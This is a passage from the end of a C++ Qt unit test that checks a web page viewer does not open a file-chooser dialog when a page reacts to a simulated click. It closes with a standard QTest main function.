    QTRY_VERIFY_WITH_TIMEOUT(view->focusProxy(), kTimeout);
    QTest::mouseClick(view->focusProxy(), Qt::LeftButton, {}, QPoint(240, 180));
    QTRY_COMPARE_WITH_TIMEOUT(js(view, QStringLiteral("window.clicks")).toInt(), 1, kTimeout);
    // The page has handled the click and its file chooser request by the time it answers again.
    QCOMPARE(js(view, QStringLiteral("document.getElementById('f').files.length")).toInt(), 0);
    QCOMPARE(dialogs, 0);
}

int main(int argc, char **argv)
{
    handbook::PageViewer::prepareProcess();
    QApplication app(argc, argv);
    tst_PageAttacks test;
    return QTest::qExec(&test, argc, argv);
}

#include "tst_page_attacks.moc"
